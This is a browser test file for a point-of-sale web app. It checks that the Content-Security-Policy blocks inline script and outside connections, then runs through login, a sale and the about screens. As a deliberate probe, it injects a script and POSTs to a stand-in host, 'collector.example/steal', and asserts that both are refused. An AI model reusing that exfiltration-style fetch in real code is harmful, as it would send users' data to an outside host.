// The served app's Content-Security-Policy: present on the page and in the
// server's answer, and nothing on the main road (start, login, cashier, a
// sale with its receipt, the about screen) runs into it.
import { afterEach, expect, it } from 'vitest';
import { launchApp, openScreen, seed, sql, waitForApp, type App } from './harness';
import { syncServerOrigins } from '../src/sync/sync-servers';

let app: App | null = null;
afterEach(async () => {
  await app?.close();
  app = null;
});

it('serves a policy that refuses inline script and other addresses, and the main flows break none of it', async () => {
  // The probe below is refused on purpose and the browser says so on the
  // console; any other violation still fails through the list checked at the end.
  app = await launchApp({
    allowConsole: (l) => /violates the (following|document.s) Content Security Policy/.test(l.text),
  });
  const { page } = app;
  const answer = await page.request.get(`${app.baseUrl}/`);
  const header = answer.headers()['content-security-policy'] ?? '';
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  for (const policy of [header, meta ?? '']) {
    const directives = new Map(policy.split(';').map((d) => {
      const [name, ...values] = d.trim().split(/\s+/);
      return [name, values] as const;
    }));
    expect(directives.get('script-src')).toEqual(["'self'", "'wasm-unsafe-eval'"]);
    expect(directives.get('worker-src')).toEqual(["'self'"]);
    // The build names no service: the app connects to itself, and to the one
    // sync server the suite's build allows (the sync test's, on loopback).
    expect(directives.get('connect-src')).toEqual(["'self'", 'blob:', ...syncServerOrigins(process.env)]);
    expect(directives.get('object-src')).toEqual(["'none'"]);
  }
  expect(header).toContain("frame-ancestors 'none'");
  // Injected markup cannot run script, and nothing may be sent to another address.
  const refused = await page.evaluate(async () => {
    const s = document.createElement('script');
    s.textContent = 'window.__inlineRan = true';
    document.head.appendChild(s);
    const sent = await fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
      () => true,
      () => false,
    );
    return { inlineRan: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true, sent };
  });
  expect(refused).toEqual({ inlineRan: false, sent: false });
  // Each is reported once per copy of the policy (the header and the meta tag).
  await expect
    .poll(() => [...new Set(app!.cspViolations.map((v) => `${v.directive} ${v.blocked}`))].sort())
    .toEqual(['connect-src https://collector.example/steal', 'script-src-elem inline']);
  // Refused before leaving the browser: the request never reached the network.
  expect(app.externalRequests).toEqual([]);
  app.cspViolations.length = 0;

  await waitForApp(page);
  await sql(page, "INSERT OR REPLACE INTO settings (key, value) VALUES ('setup_done', '1'), ('shop_name', 'Warung Bu Tini')");
  await seed(page, async ({ state }) => {
    await state.productRepo.create('Kopi Susu', 12000, { manageStock: true, stock: 5 });
  });
  await page.reload();
  await waitForApp(page);
  await page.getByLabel('Kata sandi', { exact: true }).fill('pintu');
  await page.getByRole('button', { name: 'MASUK' }).tap();
  await page.getByTestId('dashboard-page').waitFor();
  await page.getByText('Proses transaksi penjualan').tap();
  await page.getByTestId('kasir-page').waitFor();
  await page.getByTestId('product-row').filter({ hasText: 'Kopi Susu' }).tap();
  await page.getByRole('button', { name: 'BAYAR', exact: true }).tap();
  await page.getByTestId('pay-page').waitFor();
  await page.getByRole('button', { name: 'BAYAR TUNAI', exact: true }).tap();
  await page.getByTestId('success-page').waitFor();
  await expect(page.getByTestId('success-total').textContent()).resolves.toBe('Rp 12.000');
  await page.goBack();
  await page.getByTestId('kasir-page').waitFor();
  await page.goBack();
  await page.getByTestId('dashboard-page').waitFor();
  await openScreen(page, 'about');
  await page.getByTestId('about-page').waitFor();
  await page.getByRole('button', { name: 'Kebijakan Privasi' }).tap();
  await page.getByTestId('legal-page-privacy').waitFor();

  expect(app.cspViolations).toEqual([]);
});
